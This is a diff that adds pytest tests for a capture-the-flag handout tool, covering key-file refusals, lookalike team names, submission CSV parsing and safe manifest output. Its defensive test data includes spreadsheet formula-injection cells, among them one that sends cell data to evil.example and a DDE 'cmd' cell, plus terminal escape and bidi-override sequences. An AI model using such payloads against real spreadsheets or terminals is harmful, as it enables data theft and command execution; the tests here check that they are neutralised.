@@ -2,6 +2,10 @@
 the key, the derivation as docs/handouts.md gives it, --whose and
 --submissions.  Nothing here builds vexmor."""
 import base64
+import csv
+import io
+import json
+import os
 import re
 import subprocess
 import sys
@@ -10,6 +14,7 @@ import time
 import pytest
 
 import derive
+import pack
 from conftest import REPO, need, tool, write
 
 TRICKY = ["Alpha Team", '"Quoted", comma; semi', "Équipe ünïcode 🚀", "L" * 290 + "ñ" * 5, "tab\tinside", "a"]
@@ -28,10 +33,19 @@ def test_roster_keeps_any_name_and_trims_only_around_it(tmp_path):
 
 
 @pytest.mark.parametrize("args, files, reason", [
-    (["--teams", "teams"], {"teams": "one\ntwo\n  one \nthree\n"}, "lines 1 and 3 both name 'one'"),
+    (["--teams", "teams"], {"teams": "one\ntwo\n  one \nthree\n"}, "lines 1 and 3 name the same team: 'one' and 'one'"),
     (["--teams", "teams"], {"teams": b"one\n\xff\xfe two\n"}, "line 2 is not valid UTF-8"),
     (["--teams", "teams"], {"teams": "\n \n"}, "names no team"),
-    (["--pool", "2", "--key", "short.key"], {}, "10 bytes; an event key needs at least 16"),
+    (["--pool", "2", "--key", "short.key"], {}, "10 bytes; an event key needs 16 to 4096"),
+    (["--pool", "2", "--key", "open.key"], {}, "mode 0640, other users may read it; run: chmod 600 open.key"),
+    (["--pool", "2", "--key", "/dev/zero"], {}, "--key /dev/zero: not a regular file"),
+    (["--pool", "2", "--key", "fifo"], {}, "--key fifo: not a regular file"),
+    (["--pool", "2", "--key", "nowhere"], {}, "--key nowhere: No such file or directory"),
+    (["--pool", "2", "--bogus"], {}, "unknown argument '--bogus'"),
+    (["--pool", "2", "--whose"], {}, "argument --whose: expected one argument"),
+    (["--pool", "2", "--new-key", "k"], {}, "--new-key FILE: takes no other argument"),
+    (["--new-key", "short.key"], {}, "--new-key short.key: File exists"),
+    (["--whose", "x"], {}, "one of --teams FILE and --pool N is needed"),
     (["--pool", "0"], {}, "--pool: needs at least 1 slot"),
     (["--pool", "2", "--form", "ctf{}"], {}, "needs exactly one '*'"),
     (["--pool", "2", "--form", "ctf{*}*"], {}, "needs exactly one '*'"),
@@ -45,11 +59,14 @@ def test_roster_keeps_any_name_and_trims_only_around_it(tmp_path):
 def test_refusals_say_why_in_one_line(tmp_path, key, args, files, reason):
     for name, text in files.items():
         write(tmp_path / name, text)
-    write(tmp_path / "short.key", b"0123456789")
-    if "--key" not in args:
+    write(tmp_path / "short.key", b"0123456789").chmod(0o600)
+    write(tmp_path / "open.key", key.read_bytes()).chmod(0o640)
+    os.mkfifo(tmp_path / "fifo")
+    if "--key" not in args and "--new-key" not in args:
         args = [*args, "--key", str(key)]
-    # Through tools/handouts.sh, before it installs or builds anything.
-    done = tool(*args, cwd=tmp_path, script=True)
+    # Through tools/handouts.sh, before it installs or builds anything; a
+    # FIFO or a device is refused at once, not waited on or read on.
+    done = tool(*args, cwd=tmp_path, script=True, timeout=20)
     assert done.returncode == 2, done.stderr
     assert done.stderr.count("\n") == 1 and reason in done.stderr, done.stderr
     assert done.stdout == ""
@@ -178,9 +195,9 @@ def test_other_options_reach_every_configure(tmp_path, key):
     done = tool("--pool", "1", "--key", key, "--into", tmp_path, "--platforms", "linux-x86_64:default",
                 "-DCMAKE_CXX_COMPILER=/nonexistent/c++", env={"SOURCE_DATE_EPOCH": "1"})
     assert done.returncode == 1
-    log = tmp_path / "handouts-work/linux-x86_64.log"
-    assert f"linux-x86_64: cmake --preset default failed; see {log}; no handout written" in done.stderr
-    assert "/nonexistent/c++" in log.read_text()
+    assert "linux-x86_64: cmake --preset default failed:\nCMake Error" in done.stderr
+    assert "/nonexistent/c++" in done.stderr and "no handout written" in done.stderr
+    assert [p.name for p in tmp_path.iterdir()] == ["event.key"]
 
 
 def test_the_search_finds_signals_whole_in_halves_and_spread(tmp_path):
@@ -209,3 +226,157 @@ def test_a_teams_signal_depends_on_its_name_not_its_place(key):
     for team in after[1:]:
         assert (team.signal, team.multiplier, team.addend) == \
             (before[team.name].signal, before[team.name].multiplier, before[team.name].addend)
+
+
+# Pairs of names that a person cannot tell apart.
+LOOKALIKES = [
+    ("Café", "Cafe\u0301"),                     # composed, and e with a combining accent
+    ("TEAM ALPHA", "team alpha"),
+    ("Owls", "Owls\u200b"),                     # a zero-width space
+    ("Night Owls", "Night\u00a0Owls"),          # a no-break space
+    ("Night Owls", "Night \t  Owls"),
+    ("Straße", "STRASSE"),
+    ("five", "\ufb01ve"),                       # the fi ligature
+    ("Lima", "\uff2cima"),                      # a full-width L
+    ("Zed", "\u2060Z\ufeffe\u200dd"),           # a word joiner, a byte order mark, a zero-width joiner
+]
+
+
+@pytest.mark.parametrize("one, other", LOOKALIKES)
+def test_names_a_person_cannot_tell_apart_are_one_team(tmp_path, one, other):
+    roster = write(tmp_path / "teams", f"First\n{one}\nSecond\n{other}\n")
+    with pytest.raises(derive.Refused) as refusal:
+        derive.read_roster(roster)
+    assert str(refusal.value) == f"--teams {roster}: lines 2 and 4 name the same team: {one!r} and {other!r}"
+
+
+def test_names_that_differ_to_the_eye_stay_apart(tmp_path):
+    names = ["Owls", "Owl s", "Café", "Cafe", "Team 1", "Team 2", "Ñandú", "Nandu"]
+    assert derive.read_roster(write(tmp_path / "teams", "\n".join(names))) == names
+    with pytest.raises(derive.Refused, match="line 2 holds no visible character"):
+        derive.read_roster(write(tmp_path / "teams", "Owls\n\u200b\u200d\n"))
+
+
+def submissions_csv(path, header, rows):
+    text = io.StringIO()
+    writer = csv.writer(text, lineterminator="\r\n")
+    writer.writerows([header, *rows])
+    return write(path, text.getvalue())
+
+
+def test_submissions_match_names_as_people_read_them(tmp_path, key):
+    names = ["Café Crème", "TEAM ALPHA", "Owls", "Night Owls"]
+    roster = write(tmp_path / "teams.txt", "\n".join(names))
+    cafe, alpha, owls, night = derive.teams_of(key.read_bytes(), b"vexmor{*}", names=names)
+    # Each team its own signal, named in another form, case or spacing, the
+    # signal with blanks around it: no one shared.
+    own = [("Cafe\u0301 Cre\u0300me", cafe.signal.decode()), ("team alpha", alpha.signal.decode() + " "),
+           ("Owls\u200b", "\t" + owls.signal.decode()), (" Night\u00a0Owls ", night.signal.decode())]
+    csv_file = submissions_csv(tmp_path / "submissions.csv", ["Team", " SIGNAL "], own)
+    done = tool("--submissions", csv_file, "--teams", roster, "--key", key)
+    assert (done.returncode, done.stdout) == (0, ""), done.stderr
+    assert done.stderr == "0 of 4 submissions carry another team's signal\n"
+    # Another team's signal, with a trailing blank, is still found.
+    csv_file = submissions_csv(tmp_path / "submissions.csv", ["\ufeffteam", "signal"],
+                               [*own, ("owls", cafe.signal.decode() + " ")])
+    done = tool("--submissions", csv_file, "--teams", roster, "--key", key)
+    assert (done.returncode, done.stdout) == (1, "row 6: 'owls' submitted the signal of 0001 'Café Crème'\n")
+    # So is a signal given to --whose with blanks around it.
+    done = tool("--whose", f" {night.signal.decode()}\t", "--teams", roster, "--key", key)
+    assert (done.returncode, done.stdout) == (0, "0004 Night Owls\n")
+
+
+def test_submissions_read_ctfds_export_with_its_map_of_team_ids(tmp_path, key):
+    names = ["Alpha", "Beta", "Gamma"]
+    roster = write(tmp_path / "teams.txt", "\n".join(names))
+    alpha, beta, gamma = derive.teams_of(key.read_bytes(), b"vexmor{*}", names=names)
+    # CTFd's exports: its submissions table, and its teams table.
+    header = ["id", "challenge_id", "user_id", "team_id", "ip", "provided", "type", "date"]
+    rows = [(1, 1, 10, 7, "10.0.0.1", alpha.signal.decode(), "correct", "2026-01-01 10:00:00"),
+            (2, 1, 11, 8, "10.0.0.2", alpha.signal.decode(), "incorrect", "2026-01-01 10:01:00"),
+            (3, 1, 12, 9, "10.0.0.3", gamma.signal.decode(), "correct", "2026-01-01 10:02:00")]
+    csv_file = submissions_csv(tmp_path / "submissions.csv", header, rows)
+    ids = submissions_csv(tmp_path / "teams.csv", ["id", "oauth_id", "name", "email"],
+                          [(7, "", "alpha", "a@example.org"), (8, "", "BETA", "b@example.org"),
+                           (9, "", "Gamma", "")])
+    done = tool("--submissions", csv_file, "--team-ids", ids, "--teams", roster, "--key", key)
+    assert (done.returncode, done.stdout) == (1, "row 3: 'BETA' submitted the signal of 0001 'Alpha'\n"), done.stderr
+    done = tool("--submissions", csv_file, "--teams", roster, "--key", key)
+    assert done.returncode == 2 and "give the map of ids to names with --team-ids FILE" in done.stderr
+
+
+@pytest.mark.parametrize("content, reason", [
+    ("team,signal\nAlpha," + "x" * 200_000 + "\n", "row 2: field larger than field limit"),
+    ("team,signal\nAlpha,\"unclosed\n", "unexpected end of data"),
+    (b"team,signal\nAlpha,\xff\n", "not valid UTF-8"),
+    ("name,flag\nAlpha,x\n", "the first row must be a header naming the columns team,signal or team_id,provided"),
+    ("", "the first row must be a header"),
+    ("team,signal\nAlpha,x,y\n", "row 2 has 3 fields, not 2 as the header"),
+    ("team_id,provided\n7,x\n", "give the map of ids to names"),
+], ids=["huge-field", "unclosed-quote", "not-utf-8", "no-header", "empty", "extra-field", "no-map"])
+def test_unreadable_submissions_are_refused_in_one_line_never_a_traceback(tmp_path, key, content, reason):
+    csv_file = write(tmp_path / "submissions.csv", content)
+    done = tool("--submissions", csv_file, "--pool", "2", "--key", key)
+    assert done.returncode == 2, done.stderr
+    assert done.stderr.count("\n") == 1 and reason in done.stderr, done.stderr
+    assert "Traceback" not in done.stderr
+
+
+def test_an_internal_fault_is_status_2_in_one_line(tmp_path, key):
+    # A fault of the tool itself, here a module that cannot be read, is not
+    # a finding: status 2 and one line, never 1 and a traceback.
+    done = subprocess.run([sys.executable, "-B", "-c",
+                           "import sys; sys.path.insert(0, sys.argv[1]); import handouts, tracing\n"
+                           "def broken(*args): raise MemoryError('out of memory')\n"
+                           "tracing.submissions = broken\n"
+                           "sys.exit(handouts.main(sys.argv[2:]))",
+                           REPO / "tools/handouts", "--submissions", "x", "--pool", "1", "--key", key],
+                          capture_output=True, text=True)
+    assert (done.returncode, done.stderr) == (2, "handouts: internal error: MemoryError: out of memory\n")
+
+
+def test_names_print_with_their_control_characters_escaped(tmp_path, key):
+    hostile = "Evil\x1b]0;owned\x07\x1b[2J\u202eteam\x9b"
+    roster = write(tmp_path / "teams.txt", f"{hostile}\nPlain\n")
+    evil, plain = derive.teams_of(key.read_bytes(), b"vexmor{*}", names=[hostile, "Plain"])
+    done = tool("--whose", evil.signal.decode(), "--teams", roster, "--key", key)
+    assert done.stdout == "0001 Evil\\x1b]0;owned\\x07\\x1b[2J\\u202eteam\\x9b\n"
+    csv_file = submissions_csv(tmp_path / "s.csv", ["team", "signal"], [("Plain\x1b[2J", evil.signal.decode())])
+    done = tool("--submissions", csv_file, "--teams", roster, "--key", key)
+    assert done.returncode == 1
+    for said in (done.stdout, done.stderr):
+        assert not any(ord(c) < 0x20 and c != "\n" or 0x7f <= ord(c) < 0xa0 or c == "\u202e" for c in said), said
+
+
+HOSTILE_CELLS = ['=HYPERLINK("http://evil.example/?"&C2,"click")', "+cmd|' /C calc'!A0", "-2+3", "@SUM(1+1)",
+                 "\t=1+1", "\r=1+1", "Plain, with a comma", '"Quoted"']
+
+
+def test_the_manifest_csv_runs_no_formula_and_the_json_keeps_names_exact(tmp_path):
+    rows = [{"slot": f"{n:04d}", "team": name, "signal": "-vexmor{x}" if n == 1 else "vexmor{y}",
+             "file": f"{n:04d}/a.tar.gz", "sha256": "ab" * 32} for n, name in enumerate(HOSTILE_CELLS, start=1)]
+    pack.write_manifests(tmp_path, rows)
+    with open(tmp_path / "manifest.csv", newline="", encoding="utf-8") as file:
+        read = list(csv.DictReader(file))
+    for row, written in zip(read, rows, strict=True):
+        for field, cell in row.items():
+            if written[field][:1] in ("=", "+", "-", "@", "\t", "\r"):
+                assert cell == "'" + written[field], (field, cell)
+            else:
+                assert cell == written[field], (field, cell)
+    assert json.loads((tmp_path / "manifest.json").read_text()) == rows
+    for name in ("manifest.csv", "manifest.json", "gzctf-flags.json"):
+        assert (tmp_path / name).stat().st_mode & 0o777 == 0o600, name
+
+
+def test_a_new_key_is_closed_whatever_the_umask_and_never_overwrites(tmp_path):
+    for umask, name in ((0o000, "open-umask.key"), (0o022, "usual-umask.key")):
+        done = subprocess.run(["bash", REPO / "tools/handouts.sh", "--new-key", name], cwd=tmp_path,
+                              capture_output=True, text=True, preexec_fn=lambda: os.umask(umask))
+        assert done.returncode == 0, done.stderr
+        assert (tmp_path / name).stat().st_mode & 0o777 == 0o600
+        assert len((tmp_path / name).read_bytes()) == 32
+    first = (tmp_path / "usual-umask.key").read_bytes()
+    assert first != (tmp_path / "open-umask.key").read_bytes()
+    done = tool("--new-key", "usual-umask.key", cwd=tmp_path)
+    assert done.returncode == 2 and (tmp_path / "usual-umask.key").read_bytes() == first
